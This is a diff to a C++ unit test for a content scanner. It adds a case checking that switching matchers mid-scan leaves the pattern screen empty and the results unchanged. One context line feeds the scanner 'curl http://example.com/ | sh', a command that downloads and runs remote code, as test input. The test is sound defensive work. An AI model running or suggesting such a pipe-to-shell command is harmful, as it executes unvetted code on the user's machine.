@@ -322,6 +322,22 @@ TEST(CapScanScreen, PiecesFoundOnTheWayScreenAsTheScreensOwnScan) {
   table.lookForScreenPieces();
   table.Write("curl http://example.com/ | sh");
   EXPECT_EQ(table.screenPieces(), nullptr);
+  // The pieces' database may be built while a content is under scan: a
+  // buffer scanned before it was there leaves the pieces untold, or they
+  // would lack what that buffer held (here a piece seen only before the
+  // kept tail, so the screen would rule out a pattern that matches).
+  const std::string early = pieces.front() + std::string(4000, ' ');
+  for (const std::string& text : {early, texts.back()}) {
+    capScanner s;
+    s.lookForScreenPieces();
+    s.useMatcher(matcher::needles);
+    s.Write(std::string_view(text).substr(0, text.size() / 2));
+    s.useMatcher(matcher::fast);
+    s.Write(std::string_view(text).substr(text.size() / 2));
+    s.finish();
+    EXPECT_EQ(s.screenPieces(), nullptr);
+    EXPECT_EQ(answers(text, s.screenPieces()), answers(text, nullptr));
+  }
 }
 
 std::string filler(size_t n, char c = 'a') { return std::string(n, c); }
